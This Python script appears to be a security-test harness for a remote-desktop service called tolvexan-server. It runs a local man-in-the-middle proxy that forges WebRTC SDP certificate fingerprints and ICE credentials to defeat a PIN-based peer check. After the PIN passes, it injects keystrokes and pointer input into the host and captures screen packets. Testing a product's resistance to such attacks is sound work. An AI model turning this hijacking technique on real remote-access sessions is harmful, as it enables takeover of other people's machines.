"""A man in the middle of the signalling, in front of tolvexan-server: REST
and the approval page pass through unchanged; on the two WebSocket paths
(/ws/host, /ws/view) it reads every Signal, and for an attacked session it
runs a WebRTC connection of its own (aiortc) to each side: it answers the
viewer's offer itself and offers to the host itself, passes the control
channel's messages (the PIN exchange among them) between the two
unchanged, and once the host says the PIN is right, sends input of its own
to the host and counts the RTP packets of the screen it gets.

To make the PIN proof pass, each description it forwards names the real
peer's certificate where the PIN's identities take it, and its own where
the DTLS check might take it:
  session-line    the real peer's fingerprint added as a session-level line
                  ahead of the media sections, its own kept on the media lines
  second-section  the real peer's fingerprint on the first media section,
                  its own on the second, and the BUNDLE group led by the second
  pass            nothing changed: an honest relay
  answer-from:PATH  no peers of its own; the host's answer replaced by the
                  text of the file PATH
  second-answer   no peers of its own; the session passed on unchanged, and
                  on the line "second-answer" the host's answer sent to the
                  viewer again with ICE credentials and a certificate of the
                  proxy's own

    signalling_mitm.py SERVER_URL

Standard input, one line each: "mode MODE" for the viewer connections that
open from then on; "second-answer" (see the mode). Standard output, one JSON line each: {"type":
"listening","url":...} first, then for an attacked session {"type":
"offer_to_host"}, {"type":"answer_from_host"} or {"type":"host_refused",
"signal":...}, {"type":"answer_to_viewer"}, {"type":"state","side":
"host"|"viewer","state":...}, {"type":"pin_result","ok":...} for each that
the host sends, {"type":"injected"} once its input went out, and {"type":
"rtp","count":N} whenever the count of screen packets grows by 20."""
import asyncio
import base64
import json
import os
import re
import struct
import sys

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "interop"))
from aiortc_loopback import add_candidate  # noqa: E402
from aiortc import RTCConfiguration, RTCPeerConnection, RTCSessionDescription  # noqa: E402
from aiortc.rtcrtpreceiver import RTCRtpReceiver  # noqa: E402

INJECTED = [json.dumps({"t": "text", "text": "MITM-INJECTED"}), json.dumps(["key", "KeyM", True]),
            json.dumps(["key", "KeyM", False]), json.dumps({"t": "pointer_move", "x": 0.75, "y": 0.25})]
STAND_IN = "sha-256 " + ":".join(["5A"] * 32)  # a certificate the proxy does not have


def emit(obj):
    sys.stdout.write(json.dumps(obj) + "\n")
    sys.stdout.flush()


# Every RTP packet that reaches one of the proxy's receivers is counted.
rtp_count = [0]
_handle_rtp = RTCRtpReceiver._handle_rtp_packet


async def _counting(self, packet, arrival_time_ms):
    rtp_count[0] += 1
    if rtp_count[0] % 20 == 0:
        emit({"type": "rtp", "count": rtp_count[0]})
    return await _handle_rtp(self, packet, arrival_time_ms)


RTCRtpReceiver._handle_rtp_packet = _counting


def first_fingerprint(sdp):
    found = re.search(r"^a=fingerprint:(.*?)\r?$", sdp, re.M)
    return found.group(1).strip() if found else None


def forge(sdp, mode, real):
    """The proxy's own description, edited so that the PIN takes `real`."""
    if mode == "session-line":
        at = sdp.index("\r\nm=") + 2
        return sdp[:at] + f"a=fingerprint:{real}\r\n" + sdp[at:]
    if mode == "second-section":
        head, *sections = re.split(r"(?=^m=)", sdp, flags=re.M)
        if len(sections) < 2:
            raise RuntimeError("second-section needs two media sections")
        # The second section leads the group, on the transport of the first
        # (aiortc offers a transport for each).
        transport = re.compile(r"^a=(ice-ufrag|ice-pwd|candidate|end-of-candidates)\b.*\n", re.M)
        first_transport = "".join(m.group(0) for m in transport.finditer(sections[0]))
        sections[1] = transport.sub("", sections[1]) + first_transport
        sections[0] = re.sub(r"^a=fingerprint:.*$", lambda _: f"a=fingerprint:{real}\r", sections[0], flags=re.M)
        mids = [re.search(r"^a=mid:(\S+)", s, re.M).group(1) for s in sections]
        head = re.sub(r"^a=group:BUNDLE .*$", lambda _: "a=group:BUNDLE " + " ".join(mids[1:] + mids[:1]) + "\r",
                      head, flags=re.M)
        return head + "".join(sections)
    return sdp


class Relay:
    """The two control channels of an attacked session, joined."""

    def __init__(self):
        self.to_host, self.to_viewer = [], []
        self.host_channel = self.viewer_channel = None

    def send(self, which, text):
        channel = self.host_channel if which == "host" else self.viewer_channel
        queue = self.to_host if which == "host" else self.to_viewer
        if channel is not None and channel.readyState == "open":
            channel.send(text)
        else:
            queue.append(text)

    def opened(self, which, channel):
        if which == "host":
            self.host_channel = channel
            queue = self.to_host
        else:
            self.viewer_channel = channel
            queue = self.to_viewer
        for text in queue:
            channel.send(text)
        queue.clear()


class Attack:
    """One viewer session with the proxy's own peers on both sides."""

    def __init__(self, mode, to_server, to_viewer):
        self.mode = mode
        self.to_server, self.to_viewer = to_server, to_viewer  # each takes a Signal
        self.session = None
        self.relay = Relay()
        self.viewer_pc = RTCPeerConnection(RTCConfiguration(iceServers=[]))
        self.host_pc = RTCPeerConnection(RTCConfiguration(iceServers=[]))
        self.viewer_ready = asyncio.Event()
        self.host_ready = asyncio.Event()
        self.viewer_fp = None
        self.answered = False
        for side, pc in (("viewer", self.viewer_pc), ("host", self.host_pc)):
            pc.on("connectionstatechange", lambda side=side, pc=pc: emit(
                {"type": "state", "side": side, "state": pc.connectionState}))

        @self.viewer_pc.on("datachannel")
        def on_channel(channel):
            if channel.label != "control":
                return
            channel.on("message", lambda text: self.relay.send("host", text))
            if channel.readyState == "open":
                self.relay.opened("viewer", channel)
            else:
                channel.on("open", lambda: self.relay.opened("viewer", channel))

        self.host_pc.addTransceiver("video", direction="recvonly")
        channel = self.host_pc.createDataChannel("control")
        channel.on("open", lambda: self.relay.opened("host", channel))
        channel.on("message", self.from_host)

    def from_host(self, text):
        self.relay.send("viewer", text)
        try:
            msg = json.loads(text)
        except ValueError:
            return
        if isinstance(msg, dict) and msg.get("t") == "pin_result":
            emit({"type": "pin_result", "ok": msg.get("ok")})
            if msg.get("ok"):
                for line in INJECTED:
                    self.relay.send("host", line)
                emit({"type": "injected"})

    async def viewer_offer(self, signal):
        self.session = signal["session"]
        self.viewer_fp = first_fingerprint(signal["sdp"])
        await self.viewer_pc.setRemoteDescription(RTCSessionDescription(sdp=signal["sdp"], type="offer"))
        self.viewer_ready.set()
        await self.host_pc.setLocalDescription(await self.host_pc.createOffer())
        offer = forge(self.host_pc.localDescription.sdp, self.mode, self.viewer_fp)
        emit({"type": "offer_to_host"})
        self.to_server({"type": "offer", "session": self.session, "sdp": offer})

    async def host_answer(self, signal):
        await self.host_pc.setRemoteDescription(RTCSessionDescription(sdp=signal["sdp"], type="answer"))
        self.host_ready.set()
        emit({"type": "answer_from_host"})
        await self.answer_viewer(first_fingerprint(signal["sdp"]))

    async def answer_viewer(self, host_fp):
        """The viewer gets the proxy's answer, named as the host's."""
        if self.answered:
            return
        self.answered = True
        await self.viewer_pc.setLocalDescription(await self.viewer_pc.createAnswer())
        answer = forge(self.viewer_pc.localDescription.sdp, self.mode, host_fp)
        emit({"type": "answer_to_viewer"})
        self.to_viewer({"type": "answer", "session": self.session, "sdp": answer})

    async def candidate(self, pc, ready, signal):
        await ready.wait()
        try:
            await add_candidate(pc, signal["candidate"] or {"candidate": None})
        except Exception as e:  # noqa: BLE001: a candidate that aiortc refuses is left out
            emit({"type": "candidate_refused", "error": str(e)})

    async def from_viewer(self, signal):
        """A Signal the viewer sent; True when it is the proxy's to handle."""
        kind = signal.get("type")
        if kind == "offer":
            await self.viewer_offer(signal)
            return True
        if kind == "candidate":
            asyncio.ensure_future(self.candidate(self.viewer_pc, self.viewer_ready, signal))
            return True
        return False

    async def from_server(self, signal):
        """A Signal on its way to the viewer; True when it is the proxy's to handle."""
        kind = signal.get("type")
        if kind == "answer":
            await self.host_answer(signal)
            return True
        if kind == "candidate":
            asyncio.ensure_future(self.candidate(self.host_pc, self.host_ready, signal))
            return True
        if kind in ("bye", "error") and self.session and not self.answered:
            # The host would not take the offer: the viewer is still given
            # an answer of the same form, naming a certificate nobody has.
            emit({"type": "host_refused", "signal": signal})
            await self.answer_viewer(STAND_IN)
            return True
        return False

    async def close(self):
        await self.viewer_pc.close()
        await self.host_pc.close()


class Replace:
    """A session passed on unchanged but for the host's answer, replaced by
    the text of a file."""

    def __init__(self, path, to_viewer):
        self.to_viewer = to_viewer
        with open(path, "rb") as f:
            self.sdp = f.read().decode("utf-8", "replace")

    async def from_viewer(self, signal):
        return False

    async def from_server(self, signal):
        if signal.get("type") != "answer":
            return False
        self.to_viewer(dict(signal, sdp=self.sdp))
        emit({"type": "answer_to_viewer"})
        return True

    async def close(self):
        pass


class SecondAnswer:
    """A session passed on unchanged; the host's answer is kept, to be sent
    to the viewer again, forged, when the test says so."""

    def __init__(self, to_viewer):
        self.to_viewer = to_viewer
        self.answer = None

    async def from_viewer(self, signal):
        return False

    async def from_server(self, signal):
        if signal.get("type") == "answer":
            self.answer = signal
        return False

    def send_again(self):
        if self.answer is None:
            return False
        sdp = re.sub(r"a=ice-ufrag:[^\r\n]*", "a=ice-ufrag:mitm", self.answer["sdp"])
        sdp = re.sub(r"a=ice-pwd:[^\r\n]*", "a=ice-pwd:mitmmitmmitmmitmmitmmitm", sdp)
        sdp = re.sub(r"a=fingerprint:[^\r\n]*", "a=fingerprint:" + STAND_IN, sdp)
        self.to_viewer(dict(self.answer, sdp=sdp))
        emit({"type": "answer_to_viewer"})
        return True

    async def close(self):
        pass


class Frames:
    """WebSocket frames of one direction: read whole messages, write them
    again (masked when they go to the server)."""

    def __init__(self, reader, writer, mask):
        self.reader, self.writer, self.mask = reader, writer, mask

    async def read(self):
        """(opcode, payload) of the next message or control frame; None at the end."""
        message, first = b"", None
        while True:
            try:
                b0, b1 = await self.reader.readexactly(2)
                n = b1 & 0x7F
                if n == 126:
                    n = struct.unpack("!H", await self.reader.readexactly(2))[0]
                elif n == 127:
                    n = struct.unpack("!Q", await self.reader.readexactly(8))[0]
                key = await self.reader.readexactly(4) if b1 & 0x80 else None
                payload = await self.reader.readexactly(n)
            except (asyncio.IncompleteReadError, ConnectionError):
                return None
            if key:
                payload = bytes(b ^ key[i % 4] for i, b in enumerate(payload))
            opcode = b0 & 0x0F
            if opcode >= 0x8:
                return opcode, payload
            if first is None:
                first = opcode
            message += payload
            if b0 & 0x80:
                return first, message

    def write(self, opcode, payload):
        n = len(payload)
        head = bytes([0x80 | opcode])
        bit = 0x80 if self.mask else 0
        if n < 126:
            head += bytes([bit | n])
        elif n < 1 << 16:
            head += bytes([bit | 126]) + struct.pack("!H", n)
        else:
            head += bytes([bit | 127]) + struct.pack("!Q", n)
        if self.mask:
            key = os.urandom(4)
            payload = key + bytes(b ^ key[i % 4] for i, b in enumerate(payload))
        self.writer.write(head + payload)


class Proxy:
    def __init__(self, upstream):
        self.host, port = upstream.split("//", 1)[1].rsplit(":", 1)
        self.port = int(port.rstrip("/"))
        self.mode = "pass"
        self.second = None  # the latest session in the mode second-answer

    async def pipe(self, reader, writer):
        try:
            while data := await reader.read(65536):
                writer.write(data)
                await writer.drain()
        except ConnectionError:
            pass
        finally:
            writer.close()

    async def client(self, reader, writer):
        try:
            head = await reader.readuntil(b"\r\n\r\n")
        except (asyncio.IncompleteReadError, asyncio.LimitOverrunError, ConnectionError):
            writer.close()
            return
        up_reader, up_writer = await asyncio.open_connection(self.host, self.port)
        path = head.split(b" ", 2)[1].decode(errors="replace")
        if not path.startswith("/ws/"):
            up_writer.write(head)
            await asyncio.gather(self.pipe(reader, up_writer), self.pipe(up_reader, writer))
            return
        # No compression: the frames are read here.
        head = re.sub(rb"\r\nSec-WebSocket-Extensions:[^\r]*", b"", head, flags=re.I)
        up_writer.write(head)
        reply = await up_reader.readuntil(b"\r\n\r\n")
        writer.write(reply)
        if not reply.startswith(b"HTTP/1.1 101"):
            await asyncio.gather(self.pipe(reader, up_writer), self.pipe(up_reader, writer))
            return
        to_server = Frames(reader, up_writer, mask=True)  # read from the client, written to the server
        to_client = Frames(up_reader, writer, mask=False)
        attack = None
        if path.startswith("/ws/view") and self.mode == "second-answer":
            attack = self.second = SecondAnswer(lambda s: to_client.write(0x1, json.dumps(s).encode()))
        elif path.startswith("/ws/view") and self.mode.startswith("answer-from:"):
            attack = Replace(self.mode.split(":", 1)[1], lambda s: to_client.write(0x1, json.dumps(s).encode()))
        elif path.startswith("/ws/view") and self.mode != "pass":
            attack = Attack(self.mode,
                            lambda s: to_server.write(0x1, json.dumps(s).encode()),
                            lambda s: to_client.write(0x1, json.dumps(s).encode()))

        async def carry(frames, handle):
            while (frame := await frames.read()) is not None:
                opcode, payload = frame
                if opcode == 0x1 and attack is not None:
                    try:
                        signal = json.loads(payload)
                    except ValueError:
                        signal = None
                    if isinstance(signal, dict) and await handle(signal):
                        continue
                frames.write(opcode, payload)
                if opcode == 0x8:
                    break
            frames.writer.close()

        try:
            await asyncio.gather(carry(to_server, attack.from_viewer if attack else None),
                                 carry(to_client, attack.from_server if attack else None))
        finally:
            if attack:
                await attack.close()

    async def commands(self):
        loop = asyncio.get_running_loop()
        while line := await loop.run_in_executor(None, sys.stdin.readline):
            words = line.split()
            if len(words) == 2 and words[0] == "mode":
                self.mode = words[1]
                emit({"type": "mode", "mode": self.mode})
            elif words == ["second-answer"] and not (self.second and self.second.send_again()):
                emit({"type": "no_answer_yet"})


async def main():
    proxy = Proxy(sys.argv[1])
    server = await asyncio.start_server(proxy.client, "127.0.0.1", 0)
    port = server.sockets[0].getsockname()[1]
    emit({"type": "listening", "url": f"http://127.0.0.1:{port}"})
    await proxy.commands()
    server.close()


if __name__ == "__main__":
    asyncio.run(main())
